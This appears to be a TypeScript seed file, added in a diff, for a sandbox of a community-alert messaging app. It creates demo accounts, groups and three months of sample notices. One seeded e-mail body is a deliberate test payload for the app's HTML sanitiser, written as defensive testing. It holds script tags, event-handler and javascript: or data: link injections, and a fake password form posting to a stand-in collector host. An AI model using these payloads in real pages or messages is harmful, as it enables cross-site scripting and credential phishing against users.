@@ -1,0 +1,742 @@
+// The state every reset returns to: people, groups, connections, devices and three months of messages
+// chosen so that every screen of the app has something to show, including its awkward cases. Every date
+// counts back from the moment of the reset, so the 90-day list never runs dry however long ago the
+// sandbox was written.
+import { DAY, HOUR, MINUTE } from './dates';
+import { seedPasswordHash } from './passwords';
+import type { Account, Attachment, Group, GroupDestination, Message, State } from './state';
+
+export const DEMO = {
+  userName: 'demo@wrenly.test',
+  password: 'wrenly-demo-1',
+  firstName: 'Dana',
+  lastName: 'Whitfield',
+} as const;
+
+export const SECOND = {
+  userName: 'second@wrenly.test',
+  password: 'wrenly-demo-2',
+  firstName: 'Sam',
+  lastName: 'Okafor',
+} as const;
+
+/** An anonymous account, made as phone registration makes one: the phone number is the user name. */
+export const ANONYMOUS = { userName: '5555550199', password: 'wrenly-anon-3' } as const;
+
+/** Groups reach this number, but no account owns it: the number for trying phone registration. */
+export const UNOWNED_PHONE = '5555550100';
+
+/** The subject of the one e-mail whose body carries hostile markup, for the app's sanitiser to meet. */
+export const HOSTILE_EMAIL_TITLE = 'Neighbourhood newsletter (July)';
+
+export const GROUP = {
+  mapleGrove: 101,
+  riverside: 102,
+  water: 103,
+  soccer: 104,
+  harbor: 105,
+  parish: 106,
+} as const;
+
+/** The invitation codes of the groups that need one. */
+export const INVITATION_CODES = { [GROUP.riverside]: 'OWLS24', [GROUP.harbor]: 'ANCHOR' } as const;
+
+// A body written to break out of any sanitiser that is not strict: every way of running script or
+// taking over the page that an e-mail could carry, beside the harmless formatting that must survive.
+// Each payload sets a marker on `window`, so a test can tell whether any of them ran.
+export const HOSTILE_EMAIL_BODY = [
+  '<p>Hello <em>neighbours</em>, here is the <strong>July newsletter</strong>.</p>',
+  '<script>window.__wrenlyHostile = "script";</script>',
+  '<img src="https://images.example.invalid/missing.png" onerror="window.__wrenlyHostile = \'onerror\'" alt="broken">',
+  '<p onclick="window.__wrenlyHostile = \'onclick\'">Tap here for the details.</p>',
+  '<a href="javascript:window.__wrenlyHostile = \'javascript-link\'">Open the calendar</a>',
+  '<a href="JaVaScRiPt:window.__wrenlyHostile = \'mixed-case-link\'">Open the map</a>',
+  '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX193cmVubHlIb3N0aWxlPSdkYXRhJzwvc2NyaXB0Pg==">Open the flyer</a>',
+  '<svg onload="window.__wrenlyHostile = \'svg-onload\'"><circle r="4"></circle></svg>',
+  '<form action="https://collector.example.invalid/steal" method="post">',
+  '<input name="password" type="password" placeholder="Confirm your password">',
+  '<button type="submit">Confirm</button></form>',
+  '<iframe src="https://frames.example.invalid/embed"></iframe>',
+  '<object data="https://plugins.example.invalid/movie.swf"></object>',
+  '<embed src="https://plugins.example.invalid/movie.swf">',
+  '<style>body { display: none !important; }</style>',
+  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#c00;z-index:9999">Styled takeover</p>',
+  '<ul><li>The pool opens on Saturday.</li><li>The board meets on Tuesday.</li></ul>',
+  '<table><tr><th>Event</th><th>Date</th></tr><tr><td>Picnic</td><td>July 20</td></tr>',
+  '<tr><td>Movie night</td><td>July 27</td></tr></table>',
+  '<img src="https://images.example.org/maple-grove/pool.jpg" alt="The pool">',
+  '<p><a href="https://maplegrove.example.org/newsletter">Read the newsletter online</a></p>',
+].join('\n');
+
+const HOSTILE_EMAIL_PLAIN = [
+  'Hello neighbours, here is the July newsletter.',
+  'The pool opens on Saturday. The board meets on Tuesday.',
+  'Picnic: July 20. Movie night: July 27.',
+  'Read the newsletter online: https://maplegrove.example.org/newsletter',
+].join('\n');
+
+const FUNDRAISER_BODY = [
+  '<h2>Spring Fundraiser</h2>',
+  '<p>Dear Riverside families,</p>',
+  '<p>Our <strong>spring fundraiser</strong> starts on <em>Monday</em>. Every order supports the new library corner.</p>',
+  '<ul><li>The order form and price list are attached.</li><li>Orders are due back in two weeks.</li>',
+  '<li>Pick-up is in the gym.</li></ul>',
+  '<p>Questions? Visit <a href="https://riverside-pta.example.org/fundraiser">our fundraiser page</a>.</p>',
+  '<p>Thank you!<br>The PTA board</p>',
+].join('\n');
+
+const FUNDRAISER_PLAIN = [
+  'Spring Fundraiser',
+  'Dear Riverside families,',
+  'Our spring fundraiser starts on Monday. Every order supports the new library corner.',
+  '- The order form and price list are attached.',
+  '- Orders are due back in two weeks.',
+  '- Pick-up is in the gym.',
+  'Questions? Visit our fundraiser page: https://riverside-pta.example.org/fundraiser',
+  'Thank you! The PTA board',
+].join('\n');
+
+function group(
+  key: number,
+  fields: Omit<Group, 'key' | 'destinations'>,
+  destinations: [kind: 'P' | 'E', value: string, sms?: boolean][],
+): Group {
+  const held: GroupDestination[] = destinations.map(([kind, value, sms = false], index) => ({
+    key: key * 100 + index + 1,
+    kind,
+    value,
+    sendNotificationOnly: false,
+    sendSMS: sms,
+    isSMSEnabled: sms,
+    optStatus: 'I',
+    priority: index,
+    sequence: index,
+  }));
+  return { key, ...fields, destinations: held };
+}
+
+function seedGroups(state: State): void {
+  state.addGroup(
+    group(
+      GROUP.mapleGrove,
+      {
+        name: 'Maple Grove Community Association',
+        address1: '1200 Maple Grove Parkway',
+        address2: '',
+        city: 'Springfield',
+        state: 'IL',
+        zip: '62704',
+        callerId: '2175550134',
+        website: 'https://maplegrove.example.org',
+        open: true,
+        invitationCode: null,
+        canEdit: true,
+      },
+      [
+        ['P', '5555550111'],
+        ['E', DEMO.userName],
+        ['P', '5555550121', true],
+        ['E', SECOND.userName],
+        ['P', UNOWNED_PHONE],
+        ['P', ANONYMOUS.userName],
+      ],
+    ),
+  );
+  state.addGroup(
+    group(
+      GROUP.riverside,
+      {
+        name: 'Riverside Elementary PTA',
+        address1: '48 River Road',
+        address2: 'Suite 12',
+        city: 'Springfield',
+        state: 'IL',
+        zip: '62702',
+        callerId: '2175550187',
+        website: null,
+        open: true,
+        invitationCode: INVITATION_CODES[GROUP.riverside],
+        canEdit: true,
+      },
+      [
+        ['P', '5555550111', true],
+        ['E', 'demo.work@wrenly.test'],
+        ['P', '5555550112'],
+      ],
+    ),
+  );
+  state.addGroup(
+    group(
+      GROUP.water,
+      {
+        name: 'Northfield Water District',
+        address1: '900 Reservoir Avenue',
+        address2: '',
+        city: 'Northfield',
+        state: 'IL',
+        zip: '60093',
+        callerId: '8475550110',
+        website: 'https://northfield-water.example.gov',
+        open: false,
+        invitationCode: null,
+        canEdit: false,
+      },
+      [
+        ['P', '5555550112'],
+        ['P', UNOWNED_PHONE],
+        ['P', ANONYMOUS.userName],
+        ['E', DEMO.userName],
+      ],
+    ),
+  );
+  state.addGroup(
+    group(
+      GROUP.soccer,
+      {
+        // No city and no zip: the app builds no address and no map link for it.
+        name: 'Cedar Hills Youth Soccer',
+        address1: 'Cedar Hills Park, Field 3',
+        address2: '',
+        city: '',
+        state: 'IL',
+        zip: '',
+        callerId: '2175550162',
+        website: 'https://cedarhills-soccer.example.org',
+        open: true,
+        invitationCode: null,
+        canEdit: true,
+      },
+      [
+        ['P', '5555550121'],
+        ['E', SECOND.userName],
+      ],
+    ),
+  );
+  state.addGroup(
+    group(
+      GROUP.harbor,
+      {
+        name: 'Harbor Point Yacht Club',
+        address1: '1 Harbor Point Drive',
+        address2: '',
+        city: 'Lakeview',
+        state: 'IL',
+        zip: '62521',
+        callerId: '2175550145',
+        website: 'https://harborpoint.example.club',
+        open: true,
+        invitationCode: INVITATION_CODES[GROUP.harbor],
+        canEdit: false,
+      },
+      [],
+    ),
+  );
+  state.addGroup(
+    group(
+      GROUP.parish,
+      {
+        name: 'St. Brigid Parish',
+        address1: '310 Chapel Street',
+        address2: '',
+        city: 'Springfield',
+        state: 'IL',
+        zip: '62703',
+        callerId: '2175550176',
+        website: null,
+        open: true,
+        invitationCode: null,
+        canEdit: true,
+      },
+      [],
+    ),
+  );
+}
+
+interface SeedMessage {
+  to: Account;
+  ago: number;
+  group: number;
+  kind: Message['dataType'];
+  title: string;
+  content: string;
+  plain?: string;
+  important?: boolean;
+  unread?: boolean;
+  recording?: Message['recording'];
+  reply?: 'requested' | { text: string; ago: number };
+  attachments?: Attachment[];
+  /** The event's start, counted from the reset (negative: in the past), and its length. */
+  event?: { from: number; length: number };
+  share?: boolean;
+}
+
+function demoMessages(demo: Account): SeedMessage[] {
+  const m = (fields: Omit<SeedMessage, 'to'>): SeedMessage => ({ to: demo, ...fields });
+  return [
+    m({
+      ago: 4 * MINUTE,
+      group: GROUP.mapleGrove,
+      kind: 'V',
+      title: 'Snow removal tonight',
+      content: 'Plows will clear every street from 10 pm tonight. Please move your cars off the street.',
+      important: true,
+      unread: true,
+    }),
+    m({
+      ago: 47 * MINUTE,
+      group: GROUP.riverside,
+      kind: 'E',
+      title: 'Spring Fundraiser Packet',
+      content: FUNDRAISER_BODY,
+      plain: FUNDRAISER_PLAIN,
+      unread: true,
+      share: true,
+      attachments: [
+        { name: 'Order form.txt', file: 'order-form.txt' },
+        { name: 'Price list.txt', file: 'price-list.txt' },
+        { name: 'Flyer (not uploaded yet)', file: '' },
+      ],
+    }),
+    m({
+      ago: 3 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'E',
+      title: HOSTILE_EMAIL_TITLE,
+      content: HOSTILE_EMAIL_BODY,
+      plain: HOSTILE_EMAIL_PLAIN,
+      unread: true,
+    }),
+    m({
+      ago: 26 * HOUR,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'Field trip chaperones needed',
+      content: 'We need four parent chaperones for the zoo trip on Friday. Reply if you can help.',
+      unread: true,
+      reply: 'requested',
+    }),
+    m({
+      ago: 2 * DAY + 3 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'E',
+      title: 'Annual meeting',
+      content:
+        '<p>The <strong>annual meeting</strong> of the association takes place in the clubhouse.</p><p>Agenda: budget, pool hours, board election.</p>',
+      plain:
+        'The annual meeting of the association takes place in the clubhouse. Agenda: budget, pool hours, board election.',
+      event: { from: 12 * DAY, length: 2 * HOUR },
+      share: true,
+    }),
+    m({
+      ago: 3 * DAY + 5 * HOUR,
+      group: GROUP.water,
+      kind: 'V',
+      title: 'Scheduled water shut-off',
+      content: 'Water service on Oak and Pine will be off on Thursday from 9 am to 1 pm for repairs.',
+      important: true,
+    }),
+    m({
+      ago: 4 * DAY + 2 * HOUR,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'RSVP: Teacher appreciation lunch',
+      content: 'Will you help with the teacher appreciation lunch next week? Please reply.',
+      reply: { text: 'Count me in. I will bring a fruit salad.', ago: 3 * DAY + 20 * HOUR },
+    }),
+    m({
+      ago: 5 * DAY + 6 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: '',
+      content: 'Reminder: yard waste pickup is on Wednesday.',
+    }),
+    m({
+      ago: 6 * DAY,
+      group: GROUP.water,
+      kind: 'T',
+      title: 'Boil water notice lifted',
+      content: 'The boil water notice for the north side has been lifted. Tap water is safe to drink.',
+      share: true,
+    }),
+    m({
+      ago: 8 * DAY + 7 * HOUR,
+      group: GROUP.riverside,
+      kind: 'V',
+      title: 'School closed: weather',
+      content: 'Riverside Elementary is closed today because of icy roads.',
+      important: true,
+    }),
+    m({
+      ago: 9 * DAY + 4 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'E',
+      title: 'Pool pass renewal',
+      content: '<p>Pool passes for the summer can be renewed <em>now</em>. The form is attached.</p>',
+      plain: 'Pool passes for the summer can be renewed now. The form is attached.',
+      attachments: [{ name: 'Renewal form.txt', file: 'renewal-form.txt' }],
+      share: true,
+    }),
+    m({
+      ago: 11 * DAY + 2 * HOUR,
+      group: GROUP.water,
+      kind: 'V',
+      title: 'Main break on Elm Street',
+      content: 'A water main broke on Elm Street. Crews are on site; expect low pressure tonight.',
+      recording: 'gone',
+    }),
+    m({
+      ago: 13 * DAY,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'Picture day is Thursday',
+      content: 'Picture day is this Thursday. Order forms went home in backpacks.',
+      unread: true,
+    }),
+    m({
+      ago: 15 * DAY + 9 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: 'Clubhouse closed for maintenance',
+      content: 'The clubhouse is closed on Saturday for floor refinishing.',
+    }),
+    m({
+      ago: 17 * DAY + 1 * HOUR,
+      group: GROUP.water,
+      kind: 'E',
+      title: 'Your quarterly water report',
+      content: '<p>The quarterly <strong>water quality report</strong> is attached.</p>',
+      plain: 'The quarterly water quality report is attached.',
+      attachments: [{ name: 'Water quality report.txt', file: 'water-quality.txt' }],
+    }),
+    m({
+      ago: 19 * DAY + 3 * HOUR,
+      group: GROUP.riverside,
+      kind: 'V',
+      title: 'Early dismissal Friday',
+      content: 'School lets out at 12:30 on Friday for teacher training.',
+    }),
+    m({
+      ago: 22 * DAY + 5 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: 'Lost dog near the playground',
+      content: 'A brown terrier named Biscuit was last seen near the playground. Call 217-555-0150 if found.',
+      share: true,
+    }),
+    m({
+      ago: 25 * DAY,
+      group: GROUP.riverside,
+      kind: 'E',
+      title: 'Book fair volunteers',
+      content:
+        '<p>The book fair needs volunteers. <strong>Reply</strong> with the afternoon that suits you.</p>',
+      plain: 'The book fair needs volunteers. Reply with the afternoon that suits you.',
+      reply: { text: 'I can help on Tuesday afternoon.', ago: 24 * DAY + 18 * HOUR },
+    }),
+    m({
+      ago: 28 * DAY + 8 * HOUR,
+      group: GROUP.water,
+      kind: 'T',
+      title: 'Hydrant flushing this week',
+      content: 'Hydrants in your area are flushed this week. Water may look cloudy for a short while.',
+    }),
+    m({
+      ago: 31 * DAY,
+      group: GROUP.mapleGrove,
+      kind: 'V',
+      title: 'Board election results',
+      content: 'The new board members are Ana Reyes, Tom Becker and Li Wen. Thank you for voting.',
+    }),
+    m({
+      ago: 34 * DAY + 4 * HOUR,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'Spirit week schedule',
+      content: 'Monday pajamas, Tuesday crazy hair, Wednesday team colours.',
+    }),
+    m({
+      ago: 38 * DAY + 6 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'E',
+      title: 'Community garden plots available',
+      content: '<p>Six <em>garden plots</em> are free this season. First come, first served.</p>',
+      plain: 'Six garden plots are free this season. First come, first served.',
+      share: true,
+    }),
+    m({
+      ago: 41 * DAY,
+      group: GROUP.water,
+      kind: 'T',
+      title: 'Rate change notice',
+      content: 'Water rates change on the first of next month. Details are on your next bill.',
+      important: true,
+    }),
+    m({
+      ago: 45 * DAY + 2 * HOUR,
+      group: GROUP.riverside,
+      kind: 'E',
+      title: 'Parent-teacher conferences',
+      content: '<p>Conferences are held in the library. Sign up at the front office.</p>',
+      plain: 'Conferences are held in the library. Sign up at the front office.',
+      event: { from: -38 * DAY, length: 3 * HOUR },
+    }),
+    m({
+      ago: 50 * DAY,
+      group: GROUP.mapleGrove,
+      kind: 'V',
+      title: 'Street resurfacing',
+      content: 'Maple Grove Parkway is resurfaced next week. Expect detours.',
+    }),
+    m({
+      ago: 55 * DAY + 5 * HOUR,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'Lunch menu update',
+      content: 'The lunch menu for next month is on the school website.',
+    }),
+    m({
+      ago: 60 * DAY + 1 * HOUR,
+      group: GROUP.water,
+      kind: 'V',
+      title: 'Emergency: pressure loss',
+      content: 'Pressure loss across the district. Do not drink tap water until further notice.',
+      important: true,
+      recording: 'gone',
+    }),
+    m({
+      ago: 66 * DAY,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: 'Welcome to Maple Grove alerts',
+      content: 'You will now receive alerts from the Maple Grove Community Association.',
+    }),
+    m({
+      ago: 72 * DAY + 3 * HOUR,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'Welcome back to school',
+      content: 'Welcome back! The first day of school is Monday.',
+    }),
+    m({
+      ago: 79 * DAY,
+      group: GROUP.water,
+      kind: 'E',
+      title: 'Paperless billing',
+      content: '<p>Switch to <strong>paperless billing</strong> on our website.</p>',
+      plain: 'Switch to paperless billing on our website.',
+    }),
+    m({
+      ago: 85 * DAY + 2 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: 'Holiday light contest',
+      content: 'Enter the holiday light contest by the 15th.',
+      share: true,
+    }),
+    m({
+      ago: 88 * DAY,
+      group: GROUP.riverside,
+      kind: 'T',
+      title: 'Registration reminder',
+      content: 'Registration for next year closes on Friday.',
+    }),
+    // Older than the listed 90 days: stored, but never in the list.
+    m({
+      ago: 95 * DAY,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: 'Spring clean-up day',
+      content: 'Spring clean-up day is Saturday.',
+    }),
+  ];
+}
+
+function otherMessages(second: Account, anonymous: Account): SeedMessage[] {
+  return [
+    {
+      to: second,
+      ago: 5 * MINUTE,
+      group: GROUP.mapleGrove,
+      kind: 'V',
+      title: 'Snow removal tonight',
+      content: 'Plows will clear every street from 10 pm tonight. Please move your cars off the street.',
+      important: true,
+      unread: true,
+    },
+    {
+      to: second,
+      ago: 10 * MINUTE,
+      group: GROUP.soccer,
+      kind: 'T',
+      title: 'Practice moved to Field 2',
+      content: 'Tonight’s practice is on Field 2.',
+      unread: true,
+    },
+    {
+      to: second,
+      ago: 3 * DAY,
+      group: GROUP.soccer,
+      kind: 'E',
+      title: 'Uniform pickup',
+      content: '<p>Uniforms can be picked up at the <strong>equipment shed</strong> on Saturday.</p>',
+      plain: 'Uniforms can be picked up at the equipment shed on Saturday.',
+    },
+    {
+      to: second,
+      ago: 7 * DAY,
+      group: GROUP.soccer,
+      kind: 'T',
+      title: 'Game cancelled: lightning',
+      content: 'Today’s game is cancelled because of lightning.',
+      important: true,
+    },
+    {
+      to: second,
+      ago: 15 * DAY + 9 * HOUR,
+      group: GROUP.mapleGrove,
+      kind: 'T',
+      title: 'Clubhouse closed for maintenance',
+      content: 'The clubhouse is closed on Saturday for floor refinishing.',
+    },
+    {
+      to: second,
+      ago: 20 * DAY,
+      group: GROUP.soccer,
+      kind: 'V',
+      title: 'Tournament schedule',
+      content: 'The spring tournament starts at 8 am on Saturday.',
+      reply: 'requested',
+    },
+    {
+      to: second,
+      ago: 40 * DAY,
+      group: GROUP.soccer,
+      kind: 'T',
+      title: 'Season registration open',
+      content: 'Registration for the season is open.',
+    },
+    {
+      to: anonymous,
+      ago: 3 * DAY + 5 * HOUR,
+      group: GROUP.water,
+      kind: 'V',
+      title: 'Scheduled water shut-off',
+      content: 'Water service on Oak and Pine will be off on Thursday from 9 am to 1 pm for repairs.',
+      important: true,
+    },
+    {
+      to: anonymous,
+      ago: 6 * DAY,
+      group: GROUP.water,
+      kind: 'T',
+      title: 'Boil water notice lifted',
+      content: 'The boil water notice for the north side has been lifted. Tap water is safe to drink.',
+      unread: true,
+    },
+  ];
+}
+
+function deliver(state: State, seedMessage: SeedMessage): void {
+  const sentAt = state.resetAt - seedMessage.ago;
+  const event = seedMessage.event;
+  // Events start on the hour, as people schedule them.
+  const eventStart = event ? Math.ceil((state.resetAt + event.from) / HOUR) * HOUR : null;
+  const reply = seedMessage.reply;
+  state.addMessage({
+    recipientId: seedMessage.to.id,
+    groupKey: seedMessage.group,
+    fromName: state.groups.get(seedMessage.group)?.name ?? 'Corvane',
+    sentAt,
+    title: seedMessage.title,
+    content: seedMessage.content,
+    contentPlain: seedMessage.plain ?? seedMessage.content,
+    dataType: seedMessage.kind,
+    priority: seedMessage.important ? 'Y' : 'N',
+    read: !seedMessage.unread,
+    recording: seedMessage.kind === 'V' ? (seedMessage.recording ?? 'available') : 'none',
+    responseNeeded: reply !== undefined,
+    response: typeof reply === 'object' ? reply.text : null,
+    responseAt: typeof reply === 'object' ? state.resetAt - reply.ago : null,
+    attachments: seedMessage.attachments ?? [],
+    calendarStart: eventStart,
+    calendarEnd: eventStart !== null && event ? eventStart + event.length : null,
+    allowShare: seedMessage.share ?? false,
+  });
+}
+
+/** Lays the seed down on a cleared state, dated back from `state.resetAt`. */
+export function seed(state: State): void {
+  seedGroups(state);
+
+  const demo = state.addAccount({
+    kind: 'profile',
+    userName: DEMO.userName,
+    firstName: DEMO.firstName,
+    lastName: DEMO.lastName,
+    password: seedPasswordHash(DEMO.password),
+  });
+  const second = state.addAccount({
+    kind: 'profile',
+    userName: SECOND.userName,
+    firstName: SECOND.firstName,
+    lastName: SECOND.lastName,
+    password: seedPasswordHash(SECOND.password),
+  });
+  const anonymous = state.addAccount({
+    kind: 'anonymous',
+    userName: ANONYMOUS.userName,
+    firstName: '',
+    lastName: '',
+    password: seedPasswordHash(ANONYMOUS.password),
+  });
+
+  state.memberships.push(
+    { groupKey: GROUP.mapleGrove, accountId: demo.id, notificationsOn: true },
+    { groupKey: GROUP.riverside, accountId: demo.id, notificationsOn: false },
+    { groupKey: GROUP.water, accountId: demo.id, notificationsOn: true },
+    { groupKey: GROUP.mapleGrove, accountId: second.id, notificationsOn: true },
+    { groupKey: GROUP.soccer, accountId: second.id, notificationsOn: false },
+    { groupKey: GROUP.water, accountId: anonymous.id, notificationsOn: true },
+    { groupKey: GROUP.mapleGrove, accountId: anonymous.id, notificationsOn: false },
+  );
+
+  const phone = (account: Account, value: string, phoneType: 'C' | 'H' | 'W', verified: boolean, name = '') =>
+    state.addConnection({ accountId: account.id, kind: 'P', value, name, phoneType, verified });
+  const email = (account: Account, value: string, verified: boolean, name = '') =>
+    state.addConnection({ accountId: account.id, kind: 'E', value, name, phoneType: '', verified });
+
+  phone(demo, '5555550111', 'C', true, 'My cell');
+  phone(demo, '5555550112', 'H', false);
+  email(demo, DEMO.userName, true);
+  email(demo, 'demo.work@wrenly.test', false, 'Work');
+  phone(second, '5555550121', 'C', true);
+  email(second, SECOND.userName, true);
+  phone(anonymous, ANONYMOUS.userName, 'C', true);
+
+  state.addDevice({
+    accountId: demo.id,
+    token: 'sandbox-device-demo-ios-0001',
+    name: 'Dana’s iPhone',
+    type: 'iOS 17.4',
+    status: 'active',
+    verified: true,
+  });
+  state.addDevice({
+    accountId: demo.id,
+    token: 'sandbox-device-demo-android-0002',
+    name: 'Old tablet',
+    type: 'Android 11',
+    status: 'inactive',
+    verified: false,
+  });
+
+  // Delivered oldest first across every recipient, so that ids grow with time, as the service's do.
+  const all = [...demoMessages(demo), ...otherMessages(second, anonymous)].sort((a, b) => b.ago - a.ago);
+  for (const seedMessage of all) deliver(state, seedMessage);
+}
+
+/** Back to the seed: everything received, sent, queued or injected since is forgotten. */
+export function reset(state: State): void {
+  state.clear();
+  seed(state);
+}
